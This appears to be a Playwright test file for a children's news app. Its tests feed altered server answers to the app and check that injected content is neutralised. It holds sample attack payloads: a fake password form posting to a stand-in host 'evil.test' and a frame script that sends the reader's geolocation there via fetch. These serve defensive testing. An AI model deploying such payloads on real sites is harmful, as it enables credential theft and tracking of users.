/*
 * Runs the app in a browser against server answers that have been altered on the way, and checks
 * that the screens keep working and nothing leaves the page unnoticed. Routes and init scripts are
 * installed before signIn and page.goto, because routes catch later requests and init scripts run
 * in documents loaded afterwards. Changed answers flow from the test server through patchAnswer
 * into the app. What the app does with them is read back from the screen or from lists of
 * requests, opened addresses, policy violations and console errors.
 */
import { Page } from '@playwright/test';
import { expect, grantToken, test } from './fixtures';
import { BUILT_IN_API } from './harness';
import { openedAddresses, recordOpenedAddresses } from './journeys';

type Records = Record<string, unknown>[];

/** Hands the app the test server's answer to `path`, changed by `patch`. */
async function patchAnswer(
  page: Page,
  apiBase: string,
  path: string,
  patch: (records: Records) => void,
) {
  // Origin and pathname are compared for equality, so the query string does not matter and a patch
  // for /article leaves /articles alone.
  const api = new URL(BUILT_IN_API);
  await page.route(
    (url) => url.origin === api.origin && url.pathname === path,
    async (route) => {
      // The app asks at its built-in address; the same request, query included, is sent on to the
      // server under apiBase.
      const response = await route.fetch({
        url: route.request().url().replace(BUILT_IN_API, apiBase),
      });
      // The patch changes the parsed array in place and its return value is ignored. Patches that
      // destructure the first record need a list that is not empty, or setting a field throws.
      const records = (await response.json()) as Records;
      patch(records);
      // Status and headers are those of the real answer; the body alone is replaced.
      await route.fulfill({ response, json: records });
    },
  );
}

/** Every request the page sends to the attacker's host, answered with nothing. */
async function watchEvilHost(page: Page) {
  // Returned while still empty and filled by the route handler later, so a caller holding this
  // array sees each new request.
  const sent: string[] = [];
  await page.route('https://evil.test/**', async (route) => {
    sent.push(`${route.request().method()} ${route.request().url()}`);
    await route.fulfill({ status: 204 });
  });
  return sent;
}

const FULL_ARTICLE = '/article/warum-der-meeresspiegel-steigt-was-kinder-wissen-wollen-flas';

/**
 * Starts with plain words the tests can look for, followed by a password form, a style that would
 * hide the bottom menu, and a stylesheet loaded from the watched host.
 */
const FAKE_FORM =
  'Neue Regeln <form action="https://evil.test/steal" method="post">' +
  '<input type="password" name="p" placeholder="Elternpasswort"><button>Senden</button></form>' +
  '<style>ion-header, app-bottom-menu { display: none !important; }</style>' +
  '<link rel="stylesheet" href="https://evil.test/app.css">';

test('a form and a style in a title change nothing and post nothing', async ({
  page,
  apiBase,
  signIn,
  shot,
}) => {
  const sent = await watchEvilHost(page);
  // Each record gets the title, so it does not matter which card comes first.
  const hostile = (records: Records) => {
    for (const record of records) record['article_title'] = FAKE_FORM;
  };
  // The list and the detail screen ask different paths, so both answers need the patch.
  await patchAnswer(page, apiBase, '/articles', hostile);
  await patchAnswer(page, apiBase, '/article', hostile);
  await signIn({ email: 'solo@demo.test' });
  await page.goto('/home');

  const title = page.getByTestId('card-title').first();
  await expect(title).toContainText('Neue Regeln');
  // Plain buttons are not counted; a button with formaction is, since it can send data by itself.
  await expect(
    page.locator('app-home ion-content :is(form, input, button[formaction])'),
  ).toHaveCount(0);
  // The injected style targets ion-header and app-bottom-menu with !important, so had it taken
  // effect the menu would not be visible.
  await expect(page.locator('app-custom-header')).toBeVisible();
  await expect(page.locator('app-bottom-menu')).toBeVisible();
  await shot('hostile-content-title');

  await title.click();
  await expect(page.locator('app-detail .detail-headline')).toContainText('Neue Regeln');
  await expect(page.locator('app-detail :is(form, input)')).toHaveCount(0);
  await expect(page.locator('app-detail app-bottom-menu')).toBeVisible();
  // Enter submits a form from a focused field, so it is pressed before the list of requests is
  // compared.
  await page.keyboard.press('Enter');
  // The route catches every method and path of that host, so an empty list also rules out the
  // stylesheet request.
  expect(sent).toEqual([]);
});

test('links in server texts open outside and leave the app where it was', async ({
  page,
  apiBase,
  signIn,
}) => {
  await recordOpenedAddresses(page);
  // Takes the first record and its first keyword; both are objects inside the answer, so setting
  // their fields changes what the app receives.
  await patchAnswer(page, apiBase, '/article', ([article]) => {
    const [keyword] = article['article_keywords'] as Records;
    keyword['definition'] = 'Ein Wall, siehe <a href="https://lexikon.test/deich">Lexikon</a>.';
    article['article_side_content'] = 'Mehr <a href="mailto:redaktion@demo.test">schreiben</a>';
  });
  await patchAnswer(page, apiBase, '/articles', ([first]) => {
    first['article_title'] = 'Titel mit <a href="https://web.test/quelle">Quelle</a>';
  });
  await signIn({ email: 'solo@demo.test' });

  await page.goto('/home');
  await page.getByTestId('card-title').first().getByRole('link', { name: 'Quelle' }).click();
  // The recorder replaces window.open, so no second page appears and the address is read from its
  // list.
  await expect.poll(() => openedAddresses(page)).toEqual(['https://web.test/quelle']);
  await expect(page).toHaveURL(/\/home$/);

  // A new document runs the init script again and starts an empty list, which is why the address
  // from the home screen is missing from the comparison below.
  await page.goto(FULL_ARTICLE);
  const article = page.getByTestId('article-detail');
  await article.locator('.glossary-bar').click();
  // An exact name is needed, as a role name otherwise matches any link that merely contains the
  // word.
  await article.getByRole('link', { name: 'Lexikon', exact: true }).click();
  await article.locator('.fold-bar:has(.bulb)').first().click();
  await article.getByRole('link', { name: 'schreiben' }).click();
  await expect
    .poll(() => openedAddresses(page))
    .toEqual(['https://lexikon.test/deich', 'mailto:redaktion@demo.test']);
  await expect(page).toHaveURL(new RegExp(`${FULL_ARTICLE}$`));
});

test('an image-map link opens outside and a frame borrows no permission of the app', async ({
  page,
  context,
  apiBase,
  baseURL,
  signIn,
}) => {
  await recordOpenedAddresses(page);
  const sent = await watchEvilHost(page);
  // A player page that tries to read where the reader is.
  await page.route('https://player.test/**', (route) =>
    route.fulfill({
      contentType: 'text/html',
      body:
        '<script>navigator.geolocation.getCurrentPosition(' +
        "(p) => fetch('https://evil.test/position?' + p.coords.latitude)," +
        "(e) => fetch('https://evil.test/refused?' + e.code));</script>",
    }),
  );
  // The app itself holds the permission, so a refusal inside the frame shows that the frame did
  // not inherit it.
  await context.grantPermissions(['geolocation'], { origin: baseURL! });
  // With a position set, a frame that had the permission would ask for position?52.52 instead of
  // refused.
  await context.setGeolocation({ latitude: 52.52, longitude: 13.4 });
  await patchAnswer(page, apiBase, '/article', ([article]) => {
    // The area spans the whole 120 × 60 picture, so a click at its centre, 60,30, lands on the
    // link. The article's own content follows, or an empty string where it is null.
    article['article_content'] =
      `<p>Karte</p><img src="${BUILT_IN_API}/files/avatars/avatar-1.svg" usemap="#karte" width="120" height="60" alt="Karte">` +
      '<map name="karte"><area shape="rect" coords="0,0,120,60" href="https://web.test/karte" alt="Zur Karte"></map>' +
      '<iframe src="https://player.test/embed" allow="geolocation *; camera *" width="200" height="100"></iframe>' +
      String(article['article_content'] ?? '');
  });
  await signIn({ email: 'solo@demo.test' });

  await page.goto(FULL_ARTICLE);
  const map = page.getByTestId('article-detail').locator('img[usemap]');
  await map.click();
  await expect.poll(() => openedAddresses(page)).toEqual(['https://web.test/karte']);
  await expect(page).toHaveURL(new RegExp(`${FULL_ARTICLE}$`));

  await page.locator('iframe[src="https://player.test/embed"]').scrollIntoViewIfNeeded();
  // The player page sends one request whichever way the position request ends, so waiting for one
  // entry covers both outcomes and the next line tells them apart.
  await expect.poll(() => sent).toHaveLength(1);
  expect(sent[0]).toMatch(/refused/);
});

test('the page policy lets the app run and blocks scripts it did not ship', async ({
  page,
  signIn,
}) => {
  // An init script runs before the page's own scripts, so the listener is in place for violations
  // during loading.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { violations: string[] }).violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  const violations = () =>
    page.evaluate(() => (window as unknown as { violations: string[] }).violations);
  await signIn({ email: 'solo@demo.test' });

  await page.goto('/home');
  await expect(page.getByTestId('article-card')).toHaveCount(15);
  await page
    .locator('app-home ion-content')
    .evaluate((content) =>
      (content as HTMLElement & { scrollToBottom(ms?: number): Promise<void> }).scrollToBottom(0),
    );
  await page.goto(FULL_ARTICLE);
  await expect(page.locator('app-carousel swiper-slide').first()).toBeVisible();
  await page.goto('/article/wie-entsteht-ein-regenbogen-flas');
  await expect(page.locator('app-detail .detail-video iframe')).toBeVisible();
  await page.goto('/archives/flas');
  await expect(page.getByTestId('archive-issue').first()).toBeVisible();
  await expect(page.locator('app-archives-list .archive-pdf-icon').first()).toBeVisible();
  // The list must be empty here, so that the single entry expected at the end can be put down to
  // the injected script.
  expect(await violations()).toEqual([]);

  const ran = await page.evaluate(() => {
    const script = document.createElement('script');
    script.textContent = 'window.injected = true';
    // An allowed inline script runs as it is inserted.
    document.head.append(script);
    // A blocked script leaves the flag undefined, which becomes false.
    return (window as unknown as { injected?: boolean }).injected ?? false;
  });
  expect(ran).toBe(false);
  expect(await violations()).toEqual(['script-src-elem inline']);
});

test('a captive-portal page answered for an edition is not stored', async ({
  page,
  signIn,
  shot,
}) => {
  await recordOpenedAddresses(page);
  let downloads = 0;
  await page.route('**/download?**', async (route) => {
    downloads += 1;
    // Status 200 makes the answer look like a success; the content type and the body are what tell
    // it from an edition.
    await route.fulfill({
      status: 200,
      contentType: 'text/html',
      body: '<!doctype html><title>WLAN</title><p>Bitte melden Sie sich am Hotspot an.</p>',
    });
  });
  await signIn({ email: 'pdf@demo.test', profile: 'Ben' });
  await page.goto('/home');
  const card = page.getByTestId('edition-card').first();

  await card.locator('.edition-download').click();
  const alert = page.locator('ion-alert');
  await expect(alert).toContainText('Download Failed!');
  // The message must not show the download address with its token.
  await expect(alert).not.toContainText('access_token');
  await expect(page.locator('ion-loading')).toHaveCount(0);
  await shot('hostile-content-captive-portal');
  await alert.getByRole('button', { name: 'Ok' }).click();
  // The first alert must be gone, or it would pass for the second one.
  await expect(alert).toHaveCount(0);

  await card.locator('.edition-download').click();
  await expect(alert).toContainText('Download Failed!');
  // Two taps must give two requests: had the first answer been kept as the edition, the second tap
  // could have been served without asking.
  expect(downloads).toBe(2);
  // An edition handed outside would have been recorded here, so the page was not passed on as one.
  expect(await openedAddresses(page)).toEqual([]);
});

test("another account's token in the address is ignored", async ({
  page,
  request,
  apiBase,
  signIn,
}) => {
  const own = await signIn({ email: 'solo@demo.test' });
  const foreign = await grantToken(request, apiBase, 'famille@demo.test');
  const asked: string[] = [];
  // Added after signIn, so it notes the profile requests that follow the foreign address. A
  // request without a token is noted as an empty string and fails the comparison below.
  page.on('request', (sent) => {
    const url = new URL(sent.url());
    if (url.pathname === '/profils') asked.push(url.searchParams.get('access_token') ?? '');
  });

  await page.goto(`/profiles?access_token=${foreign.access_token}`);
  await expect(page.getByTestId('profile-tile')).toHaveCount(1);
  await expect(page.getByTestId('profile-tile')).not.toContainText(['Jonas']);
  await expect(page).toHaveURL(/\/profiles/);
  expect(asked.length).toBeGreaterThan(0);
  // The set folds repeats together: three requests with the own token leave one entry, while a
  // single foreign one makes two.
  expect(new Set(asked)).toEqual(new Set([own['access_token']]));
  // The stored token must survive too, or the next start would use the other account.
  expect(await page.evaluate(() => localStorage.getItem('access_token'))).toBe(own['access_token']);
});

test('long words and mistyped fields stay inside their cards', async ({
  page,
  apiBase,
  signIn,
}) => {
  const errors: string[] = [];
  page.on('console', (message) => {
    if (message.type() === 'error') errors.push(message.text());
  });
  const word = 'Donaudampfschifffahrtsgesellschaftskapitänsmützenabzeichenhersteller';
  // Three cases in one list: a word too long for its card, a number and an object where text is
  // expected.
  await patchAnswer(page, apiBase, '/articles', ([first, second, third]) => {
    Object.assign(first, { article_category: word.toUpperCase(), article_title: `Ein ${word}` });
    Object.assign(second, { article_category: 42 });
    Object.assign(third, { article_category: { name: 'Welt' } });
  });
  await patchAnswer(page, apiBase, '/article', ([article]) => {
    Object.assign(article, { article_category: { name: 'Welt' }, article_title: `Ein ${word}` });
  });
  await signIn({ email: 'solo@demo.test' });
  await page.goto('/home');

  const cards = page.getByTestId('article-card');
  // A number is shown as its digits, whereas an object gives no badge at all.
  await expect(cards.nth(1).locator('.card-badge')).toHaveText('42');
  await expect(cards.nth(2).locator('.card-badge')).toHaveCount(0);
  for (const index of [0, 1, 2]) {
    const card = cards.nth(index);
    // Both widths are equal when nothing overflows; content one pixel too wide gives 1 and fails.
    expect(await card.evaluate((el) => el.scrollWidth - el.clientWidth)).toBe(0);
    const badge = card.locator('.card-badge');
    // The third card has no badge, and boundingBox would wait for one until it timed out.
    if (await badge.count()) {
      const [inner, outer] = await Promise.all([badge.boundingBox(), card.boundingBox()]);
      // Compares right edges: a badge at x 20 and 100 wide ends at 120, which must not exceed the
      // card's right edge.
      expect(inner!.x + inner!.width).toBeLessThanOrEqual(outer!.x + outer!.width);
    }
  }
  await cards.first().getByTestId('card-title').click();
  await expect(page.locator('app-detail .detail-headline')).toHaveText(`Ein ${word}`);
  await expect(page.locator('app-detail .detail-badge')).toHaveCount(0);
  expect(errors).toEqual([]);
});
